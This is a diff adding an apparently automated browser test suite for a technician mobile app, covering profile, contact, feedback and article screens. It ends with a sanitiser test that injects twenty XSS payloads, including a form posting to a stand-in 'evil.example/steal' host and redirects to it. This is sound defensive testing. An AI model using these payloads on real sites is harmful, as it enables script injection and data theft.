@@ -1,0 +1,393 @@
+// The technician's records walked in Chromium against the reference server: the personal file and
+// its pages, an emergency contact added, changed and deleted, feedback sent and found among the
+// records, a message, an announcement and the user agreement; then every rich-text screen fed
+// hostile markup.
+import { afterAll, beforeAll, describe, expect, it } from 'vitest'
+import type { Browser, Page, Route } from 'playwright-core'
+import { baseURL, get, launchBrowser, OTHER_MOBILE, open, phonePage, shot, signIn, type PhonePage, type Session } from './support'
+
+let browser: Browser
+let session: Session
+
+beforeAll(async () => {
+  browser = await launchBrowser()
+  session = await signIn()
+})
+afterAll(() => browser?.close())
+
+const top = (page: Page) => page.locator('section[data-page]:visible').last()
+const title = (page: Page) => top(page).locator('.q-navbar__title').innerText()
+const hash = (page: Page) => page.evaluate(() => decodeURIComponent(location.hash))
+const toast = (page: Page, text: string) => page.locator('.q-toast', { hasText: text }).waitFor()
+const back = (page: Page) => top(page).locator('.q-navbar__back').click()
+
+/** A finger drag across the page, right to left: the next picture of a viewer. */
+async function swipeLeft(page: Page): Promise<void> {
+  const cdp = await page.context().newCDPSession(page)
+  const y = 400
+  await cdp.send('Input.dispatchTouchEvent', { type: 'touchStart', touchPoints: [{ x: 300, y }] })
+  for (const x of [260, 200, 140, 80]) await cdp.send('Input.dispatchTouchEvent', { type: 'touchMove', touchPoints: [{ x, y }] })
+  await cdp.send('Input.dispatchTouchEvent', { type: 'touchEnd', touchPoints: [] })
+  await cdp.detach()
+}
+
+async function withPage(s: Session | undefined, run: (p: PhonePage) => Promise<void>): Promise<void> {
+  const p = await phonePage(browser, s)
+  try {
+    await run(p)
+    expect(p.errors.filter((e) => !e.startsWith('Failed to load resource'))).toEqual([])
+  } finally {
+    await p.page.context().close()
+  }
+}
+
+describe('the personal file', () => {
+  it('opens the file menu, the profile text, the life photos from the third one, the health certificate and the contacts', () =>
+    withPage(session, async ({ page }) => {
+      await open({ page } as PhonePage, '/pages/files/info')
+      await top(page).getByText('紧急联系人').waitFor()
+      await shot(page, 'records-file')
+
+      await top(page).getByText('个人简介').click()
+      await expect.poll(() => title(page)).toBe('个人简介')
+      await top(page).locator('.q-rich', { hasText: '从事中医推拿理疗工作8年' }).waitFor()
+      await shot(page, 'records-brief')
+      await back(page)
+
+      await top(page).getByText('生活照').click()
+      await expect.poll(() => title(page)).toBe('生活照')
+      const pics = top(page).locator('.pgrid__pic')
+      await expect.poll(() => pics.count()).toBe(6)
+      await expect.poll(() => pics.evaluateAll((els) => els.every((e) => (e as HTMLImageElement).naturalWidth > 0))).toBe(true)
+      await shot(page, 'records-mirror')
+      await pics.nth(2).click()
+      const index = page.locator('.van-image-preview__index')
+      await expect.poll(() => index.innerText()).toBe('3 / 6')
+      await page.waitForTimeout(400)
+      await shot(page, 'records-preview')
+      for (const n of [4, 5, 6]) {
+        await swipeLeft(page)
+        await expect.poll(() => index.innerText()).toBe(`${n} / 6`)
+      }
+      await page.touchscreen.tap(187, 700)
+      await expect.poll(() => page.locator('.van-image-preview').isVisible()).toBe(false)
+      await back(page)
+
+      await top(page).getByText('健康证').click()
+      await expect.poll(() => title(page)).toBe('健康证')
+      await expect.poll(() => top(page).locator('.pgrid__pic').count()).toBe(2)
+      await back(page)
+
+      await top(page).getByText('紧急联系人').click()
+      await expect.poll(() => title(page)).toBe('紧急联系人')
+      await top(page).locator('.ucard').first().waitFor()
+    }))
+
+  it('shows the empty state for a technician the platform keeps no file on', async () => {
+    const other = await signIn(OTHER_MOBILE)
+    await withPage(other, async (p) => {
+      await open(p, '/pages/files/info')
+      await top(p.page).getByText('暂无档案信息').waitFor()
+      expect(await top(p.page).getByText('个人简介').count()).toBe(0)
+    })
+  })
+
+  it('changes the birthday through the date picker, which offers no day after today', () =>
+    withPage(session, async (p) => {
+      const { page } = p
+      await open(p, '/pages/user/info')
+      await top(page).getByText('1994-06-18').waitFor()
+      await top(page).getByText('出生日期').click()
+      const picker = page.locator('.van-picker')
+      await picker.waitFor()
+      const years = await picker.locator('.van-picker-column').first().locator('.van-picker-column__item').allInnerTexts()
+      expect(years.at(-1)).toBe(String(new Date().getFullYear()))
+      // one year on: a tap on the next year turns the wheel to it
+      await picker.locator('.van-picker-column').first().getByText('1995', { exact: true }).click()
+      await page.waitForTimeout(800)
+      await shot(page, 'records-birthday')
+      await picker.locator('.van-picker__confirm').click()
+      await toast(page, '修改成功')
+      await top(page).getByText('1995-06-18').waitFor()
+      expect((await get('user/userInfo', session.token)).data.birthday).toBe('1995-06-18')
+      // the seeded birthday back for the other tests
+      await fetch(`${baseURL()}/apijs/usercenter/update_user_info`, {
+        method: 'POST',
+        headers: { 'content-type': 'application/json', authorization: session.token },
+        body: JSON.stringify({ birthday: '1994-06-18' }),
+      })
+    }))
+})
+
+describe('emergency contacts', () => {
+  it('adds a contact, changes it, and deletes it from the list', () =>
+    withPage(session, async (p) => {
+      const { page } = p
+      await open(p, '/pages/urgent/list')
+      const cards = top(page).locator('.ucard')
+      await expect.poll(() => cards.count()).toBe(3)
+
+      await top(page).getByText('新增紧急联系人').click()
+      await expect.poll(() => title(page)).toBe('添加紧急联系人')
+      const form = top(page)
+      await form.getByText('确认').click()
+      await toast(page, '请输入联系人！')
+      await form.getByPlaceholder('输入联系人').fill('王丽')
+      await form.getByPlaceholder('输入关系').fill('朋友')
+      await form.getByPlaceholder('输入联系电话').fill('12345678901')
+      await form.getByPlaceholder('输入地址').pressSequentially('上海市徐汇区漕溪北路八十八号')
+      expect(await form.getByPlaceholder('输入地址').inputValue()).toBe('上海市徐汇区漕溪北路')
+      await form.getByText('确认').click()
+      await toast(page, '电话格式错误！')
+      await form.getByPlaceholder('输入联系电话').fill('13612345678')
+      await shot(page, 'records-contact-add')
+      await form.getByText('确认').click()
+      await toast(page, '添加成功')
+      // back to the list 1.5 s later, which reloads on the form's event
+      await expect.poll(() => title(page), { timeout: 5000 }).toBe('紧急联系人')
+      await expect.poll(() => cards.count()).toBe(4)
+      await expect.poll(() => cards.first().innerText()).toContain('王丽')
+      expect(await cards.first().innerText()).toContain('上海市徐汇区漕溪北路')
+
+      await cards.first().getByText('编辑').click()
+      await expect.poll(() => title(page)).toBe('修改紧急联系人')
+      const edit = top(page)
+      await expect.poll(() => edit.getByPlaceholder('输入联系人').inputValue()).toBe('王丽')
+      expect(await edit.getByPlaceholder('输入联系电话').inputValue()).toBe('13612345678')
+      await edit.getByPlaceholder('输入关系').fill('同事')
+      await edit.getByText('确认').click()
+      await toast(page, '修改成功')
+      await expect.poll(() => title(page), { timeout: 5000 }).toBe('紧急联系人')
+      await expect.poll(() => cards.first().innerText()).toContain('同事')
+      await expect.poll(() => cards.count()).toBe(4)
+
+      await cards.first().getByText('删除').click()
+      const dialog = page.locator('.q-cfm')
+      await dialog.getByText('确定删除联系人？').waitFor()
+      await dialog.getByText('取消').click()
+      await expect.poll(() => dialog.isVisible()).toBe(false)
+      expect(await cards.count()).toBe(4)
+      await cards.first().getByText('删除').click()
+      await dialog.getByText('确认').click()
+      await expect.poll(() => cards.count()).toBe(3)
+      expect(await top(page).innerText()).not.toContain('王丽')
+      expect((await get('usercenter/emergency_list', session.token, { page: 1, limit: 20 })).data.count).toBe(3)
+    }))
+
+  it('shows "暂无紧急联系人" as soon as the only contact is deleted', async () => {
+    const other = await signIn(OTHER_MOBILE)
+    await withPage(other, async (p) => {
+      const { page } = p
+      await open(p, '/pages/urgent/list')
+      await top(page).locator('.ucard').first().waitFor()
+      expect(await top(page).locator('.ucard').count()).toBe(1)
+      await top(page).getByText('删除').click()
+      await page.locator('.q-cfm').getByText('确认').click()
+      await top(page).getByText('暂无紧急联系人').waitFor()
+      await shot(page, 'records-contacts-empty')
+    })
+  })
+})
+
+describe('feedback', () => {
+  it('checks the category before the text, sends, and opens the records with the new entry a second later', () =>
+    withPage(session, async (p) => {
+      const { page } = p
+      await open(p, '/pages/forms/idea')
+      const form = top(page)
+      await form.getByText('确认').click()
+      await toast(page, '请选择反馈类型')
+      await form.getByText('体验问题').click()
+      await form.getByText('确认').click()
+      await toast(page, '请填写您的意见或建议')
+      const text = '订单列表希望能按服务时间排序，方便安排路线。'
+      await form.locator('textarea').fill(text)
+      await shot(page, 'records-idea')
+      await form.getByText('确认').click()
+      await toast(page, '提交成功，感谢您的反馈')
+      const tab = form.getByRole('tab', { name: '反馈记录' })
+      await expect.poll(() => tab.getAttribute('aria-selected'), { timeout: 3000 }).toBe('true')
+      const entries = form.locator('.frecord')
+      await expect.poll(() => entries.count()).toBe(4)
+      const first = entries.first()
+      expect(await first.locator('.frecord__text').innerText()).toBe(text)
+      expect(await first.locator('.frecord__tag').innerText()).toBe('体验问题')
+      expect(await first.locator('.frecord__status').innerText()).toBe('待回复')
+      expect(await first.locator('.frecord__answer').count()).toBe(0)
+      // an earlier entry with the platform's reply
+      await form.locator('.frecord__answer', { hasText: '现已修复' }).waitFor()
+      await shot(page, 'records-idea-records')
+
+      // the form kept what was typed
+      await form.getByRole('tab', { name: '意见反馈' }).click()
+      expect(await form.locator('textarea').inputValue()).toBe(text)
+      expect(await form.locator('.fchip--on').innerText()).toBe('体验问题')
+    }))
+})
+
+describe('messages and articles', () => {
+  it('shows the system messages, then the announcements, and opens one', () =>
+    withPage(session, async (p) => {
+      const { page } = p
+      await open(p, '/pages/user/notify')
+      await top(page).locator('.nrow').first().waitFor()
+      expect(await top(page).locator('.nrow').count()).toBe(20)
+      expect(await top(page).locator('.nrow__date').first().innerText()).toMatch(/^\d{4}\.\d{2}\.\d{2}$/)
+      await shot(page, 'records-messages')
+
+      await top(page).getByRole('tab', { name: '公告消息' }).click()
+      await top(page).locator('.nrow__title', { hasText: '公告' }).first().waitFor()
+      const first = top(page).locator('.nrow').first()
+      const heading = await first.locator('.nrow__text').innerText()
+      await shot(page, 'records-announcements')
+      await first.click()
+      await expect.poll(() => title(page)).toBe('资讯详情')
+      await expect.poll(() => top(page).locator('.news__title').innerText()).toBe(heading)
+      await top(page).locator('.q-rich p').first().waitFor()
+      await shot(page, 'records-news')
+    }))
+
+  it('opens the user agreement from the login page with its own title', () =>
+    withPage(undefined, async (p) => {
+      const { page } = p
+      await open(p)
+      await page.locator('.login__link').click()
+      await expect.poll(() => hash(page)).toBe('#/pages/info/page?id=1&title=用户服务协议')
+      expect(await title(page)).toBe('用户服务协议')
+      await top(page).locator('.q-rich h3').first().waitFor()
+      // the answer's own title does not replace the one from the address
+      expect(await title(page)).toBe('用户服务协议')
+      await shot(page, 'records-agreement')
+    }))
+
+  it('shows "加载中" until a single page without a title in its address has its answer', () =>
+    withPage(session, async (p) => {
+      const { page } = p
+      let release: () => void = () => {}
+      const held = new Promise<void>((r) => (release = r))
+      await page.route(`${baseURL()}/apijs/home/article?*`, async (route) => {
+        await held
+        await route.continue()
+      })
+      await open(p, '/pages/info/page?id=5')
+      await expect.poll(() => title(page)).toBe('加载中')
+      release()
+      await expect.poll(() => title(page)).toBe('帮助中心')
+      await top(page).locator('.q-rich h3').first().waitFor()
+    }))
+})
+
+// Every screen that shows server markup, and where its markup comes from.
+const RICH_SCREENS = [
+  { address: '/pages/files/brief', api: 'usercenter/introduce', data: (html: string) => ({ intro: html, life_images: [], health_images: [] }) },
+  { address: '/pages/info/news?id=1', api: 'home/articleDetail', data: (html: string) => ({ title: '公告', create_time: '2026-12-01 10:00:00', content: html }) },
+  { address: '/pages/info/page?id=4', api: 'home/article', data: (html: string) => ({ title: '关于我们', content: html }) },
+]
+
+const EVIL = 'https://evil.example'
+
+// each one, if it ran, would set window.__pwned or leave the app
+const PAYLOADS = [
+  '<script>window.__pwned = 1</script>',
+  '<img src="x" onerror="window.__pwned = 2">',
+  '<a class="hit" href="javascript:window.__pwned = 3">打开</a>',
+  '<a class="hit" href="data:text/html,<script>parent.__pwned = 4</script>">打开</a>',
+  '<svg><script>window.__pwned = 5</script><circle r="4"/></svg>',
+  '<svg onload="window.__pwned = 6"><a class="hit" href="javascript:window.__pwned = 6"><text y="10">点</text></a></svg>',
+  '<div style="width: expression(window.__pwned = 7); background: url(javascript:window.__pwned = 7)">样式</div>',
+  '<iframe src="javascript:parent.__pwned = 8"></iframe><iframe srcdoc="<script>parent.__pwned = 8</script>"></iframe>',
+  `<form action="${EVIL}/steal" method="post"><input name="q" value="1"><button class="hit" type="submit">提交</button></form>`,
+  `<meta http-equiv="refresh" content="0; url=${EVIL}/">`,
+  `<a class="hit" href="${EVIL}/" target="_top">链接</a>`,
+  `<base href="${EVIL}/"><a class="hit" href="/pages/index/index">相对链接</a>`,
+  '<object data="javascript:window.__pwned = 13"></object><embed src="javascript:window.__pwned = 13">',
+  '<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;img src=1 onerror=window.__pwned=14&gt;"></mglyph></table></mtext></math>',
+  '<img src=x onerror="window.__pwned = 15"//',
+  '<noscript><p title="</noscript><img src=x onerror=window.__pwned=16>"></p></noscript>',
+  '&lt;script&gt;window.__pwned = 17&lt;/script&gt;&lt;img src=x onerror="window.__pwned = 17"&gt;',
+  '<details open ontoggle="window.__pwned = 18"><summary>展开</summary></details><input autofocus onfocus="window.__pwned = 18">',
+  '<a class="hit" href=" jAvAsCrIpT&colon;window.__pwned = 19">大小写</a><a class="hit" href="java&#x09;script:window.__pwned = 19">制表</a>',
+  `<style>body { display: none }</style><link rel="stylesheet" href="${EVIL}/x.css"><div style="position: fixed; inset: 0; z-index: 99999; background: #fff">盖住</div>`,
+]
+
+const HARMLESS = '<p class="ok-p">第一段文字，<b class="ok-b">加粗的话</b></p><ul class="ok-ul"><li>第一条</li><li>第二条</li></ul><img class="ok-img" src="/attach/records/life-1.svg" alt="">'
+
+/**
+ * A signed-in phone whose browser ignores the server's content policy, so what is shown rests on the
+ * sanitiser alone (with the policy, Chromium also reports the handlers the sanitiser parses and drops).
+ */
+async function sanitiserOnly(): Promise<PhonePage> {
+  const context = await browser.newContext({ viewport: { width: 375, height: 812 }, deviceScaleFactor: 2, isMobile: true, hasTouch: true, locale: 'zh-CN', bypassCSP: true })
+  await context.addInitScript((s) => {
+    if (location.protocol.startsWith('http') && !localStorage.getItem('token')) {
+      localStorage.setItem('token', JSON.stringify(s.token))
+      localStorage.setItem('uid', JSON.stringify(s.id))
+    }
+  }, session)
+  const page = await context.newPage()
+  const errors: string[] = []
+  page.on('console', (m) => m.type() === 'error' && errors.push(m.text()))
+  page.on('pageerror', (e) => errors.push(String(e)))
+  return { page, errors, requests: [] }
+}
+
+describe('hostile markup on every rich-text screen', () => {
+  it.each(RICH_SCREENS)('$address runs none of the payloads, stays on its page and still shows plain markup', async ({ address, api, data }) => {
+    const p = await sanitiserOnly()
+    try {
+      const { page } = p
+      const dialogs: string[] = []
+      page.on('dialog', (d) => {
+        dialogs.push(d.message())
+        void d.dismiss()
+      })
+      const evil: string[] = []
+      page.on('request', (r) => r.url().startsWith(EVIL) && evil.push(r.url()))
+
+      let payload = ''
+      await page.route(`${baseURL()}/apijs/${api}*`, (route: Route) =>
+        route.fulfill({ status: 200, contentType: 'application/json', body: JSON.stringify({ status: 200, msg: '', data: data(payload + HARMLESS) }) }),
+      )
+      await page.route(`${EVIL}/**`, (route) => route.fulfill({ status: 200, contentType: 'text/html', body: '<p>elsewhere</p>' }))
+
+      const executed: number[] = []
+      for (const [i, html] of PAYLOADS.entries()) {
+        payload = html
+        await page.goto('about:blank')
+        await open(p, address)
+        const rich = top(page).locator('.q-rich')
+        await rich.locator('.ok-b').waitFor({ timeout: 5000 }).catch(() => {
+          throw new Error(`payload ${i + 1}: the harmless markup never showed`)
+        })
+        // a link or form that leaves loads another document, which has lost this mark
+        await page.evaluate(() => ((window as unknown as { __sameDocument?: boolean }).__sameDocument = true))
+        // tap every link and button the markup brought, then give anything scheduled a moment
+        for (const hit of await rich.locator('a, button, .hit').all()) await hit.click({ timeout: 1000, force: true }).catch(() => {})
+        await page.waitForTimeout(300)
+
+        const ran = await page.evaluate(() => (window as unknown as { __pwned?: number }).__pwned)
+        if (ran !== undefined) executed.push(i + 1)
+        expect(await hash(page), `payload ${i + 1}`).toBe('#' + address)
+        expect(await page.evaluate(() => (window as unknown as { __sameDocument?: boolean }).__sameDocument), `payload ${i + 1} replaced the app`).toBe(true)
+        expect(await top(page).getAttribute('data-page')).toBe(address.slice(1).split('?')[0])
+        expect(await page.locator('#app').isVisible(), `payload ${i + 1} hid the app`).toBe(true)
+        // the harmless markup is still there and drawn
+        for (const sel of ['.ok-p', '.ok-b', '.ok-ul li', '.ok-img']) expect(await rich.locator(sel).first().isVisible(), `${sel} after payload ${i + 1}`).toBe(true)
+        expect(await rich.locator('.ok-ul li').count()).toBe(2)
+        // nothing the markup brought may sit over the app
+        const covering = await page.evaluate(() => {
+          const el = document.elementFromPoint(187, 40)
+          return el?.closest('.q-rich') !== null && el?.closest('.q-rich') !== undefined
+        })
+        expect(covering, `payload ${i + 1} covers the title bar`).toBe(false)
+      }
+      await shot(page, 'records-hostile-' + address.split('/').pop()!.split('?')[0])
+      expect(executed).toEqual([])
+      expect(dialogs).toEqual([])
+      expect(evil).toEqual([])
+      expect(p.errors.filter((e) => !e.startsWith('Failed to load resource'))).toEqual([])
+    } finally {
+      await p.page.context().close()
+    }
+  })
+})
